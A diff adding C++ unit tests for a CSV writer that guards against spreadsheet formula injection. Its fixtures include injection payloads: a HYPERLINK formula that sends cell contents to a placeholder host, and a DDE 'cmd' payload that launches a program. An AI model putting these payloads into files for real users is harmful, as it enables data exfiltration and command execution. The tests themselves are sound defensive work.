@@ -1,7 +1,8 @@
 // The readings files' CSV reader: the separator found from the header, RFC 4180 quoting (the
 // separator, doubled quotes and line breaks inside quotes), the byte order mark, comments and
 // blank lines, CR LF, the line each record starts on, the two malformed cases, and the same
-// records whatever the size of the blocks the source hands over.
+// records whatever the size of the blocks the source hands over; and the fields the tool writes
+// itself, kept from running as formulas in a spreadsheet, reading back exactly.
 #include <gtest/gtest.h>
 
 #include <string>
@@ -9,6 +10,7 @@
 
 #include "tests/support/string_chunks.hpp"
 #include "tools/batch/csv_reader.hpp"
+#include "tools/batch/outputs.hpp"
 
 namespace pizora::batch {
 namespace {
@@ -166,6 +168,91 @@ TEST(CsvReader, ASourceThatFailsThrowsItsReason) {
   } catch (const ReadFailure& failure) {
     EXPECT_EQ(failure.reason, "Device I/O error");
   }
+}
+
+struct WrittenCase {
+  std::string field;
+  std::string written;
+};
+
+// Fields a spreadsheet would run as a formula (OWASP's list of leading characters), fields that
+// merely look like one, numbers, and apostrophes of the field's own.
+const std::vector<WrittenCase> kWrittenFields{
+    {"=HYPERLINK(\"http://x.example/?\"&A1,\"ok\")",
+     "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"ok\"\")\""},
+    {"=1+1", "'=1+1"},
+    {"+1+1", "'+1+1"},
+    {"-2+3+cmd|' /C calc'!A0", "'-2+3+cmd|' /C calc'!A0"},
+    {"@SUM(A1:A9)", "'@SUM(A1:A9)"},
+    {"\t=1", "'\t=1"},
+    {"\r=1", "\"'\r=1\""},
+    {"-", "'-"},
+    {"--5", "'--5"},
+    {"-1,5", "\"'-1,5\""},  // a decimal comma: text in a file of commas
+    {"-inf", "'-inf"},
+    {"'", "''"},
+    {"''", "'''"},
+    {"'quoted", "''quoted"},
+    {"'=1", "''=1"},
+    {"-12.5", "-12.5"},  // numbers stay as they are
+    {"+3", "+3"},
+    {"-1e-5", "-1e-5"},
+    {"-.5", "-.5"},
+    {"9000", "9000"},
+    {"", ""},
+    {"a=b", "a=b"},
+    {" =1", " =1"},
+    {"X1, lot 7", "\"X1, lot 7\""},
+};
+
+TEST(CsvWriter, AFieldThatWouldRunAsAFormulaGetsOneApostrophe) {
+  for (const WrittenCase& c : kWrittenFields) {
+    std::string out;
+    appendCsvField(out, c.field);
+    EXPECT_EQ(out, c.written) << testing::PrintToString(c.field);
+  }
+}
+
+TEST(CsvWriter, EveryFieldWrittenReadsBackExactly) {
+  // A header of plain titles, then two records of every field.
+  std::string text;
+  std::vector<std::string> titles;
+  std::vector<std::string> fields;
+  for (std::size_t i = 0; i < kWrittenFields.size(); ++i) {
+    titles.push_back("t" + std::to_string(i));
+    fields.push_back(kWrittenFields[i].field);
+  }
+  for (const std::vector<std::string>* record : {&titles, &fields, &fields}) {
+    for (std::size_t i = 0; i < record->size(); ++i) {
+      text += i == 0 ? "" : ",";
+      appendCsvField(text, (*record)[i]);
+    }
+    text += "\r\n";
+  }
+  for (const std::size_t block : {1u, 2u, 5u, 1u << 20}) {
+    EXPECT_EQ(parse(text, block).records, (Records{titles, fields, fields})) << block;
+  }
+  // The fields as titles: the header is split on every candidate separator before it is joined
+  // again, and a title holding the others reads back too.
+  std::string header;
+  std::vector<std::string> nastyTitles;
+  for (std::size_t i = 0; i < fields.size(); ++i) {
+    nastyTitles.push_back(fields[i] + (i % 2 == 0 ? ";x" : "\tx"));
+    header += i == 0 ? "" : ",";
+    appendCsvField(header, nastyTitles.back());
+  }
+  EXPECT_EQ(parse(header + "\r\n").records, (Records{nastyTitles}));
+}
+
+TEST(CsvReader, DropsOneApostropheOnlyBeforeAFormulasFirstCharacter) {
+  const Parsed parsed = parse(
+      "'=t,'x\n"
+      "'=a,'+1,'-1,'@b,'\t1,\"'\r1\",'','''',\"'-1\"\n"
+      "'a,',' 1,x'=a,'1\n");
+  const Records expected = {{"=t", "'x"},
+                            {"=a", "+1", "-1", "@b", "\t1", "\r1", "'", "'''", "-1"},
+                            {"'a", "'", "' 1", "x'=a", "'1"}};
+  EXPECT_EQ(parsed.records, expected);
 }
 
 }  // namespace
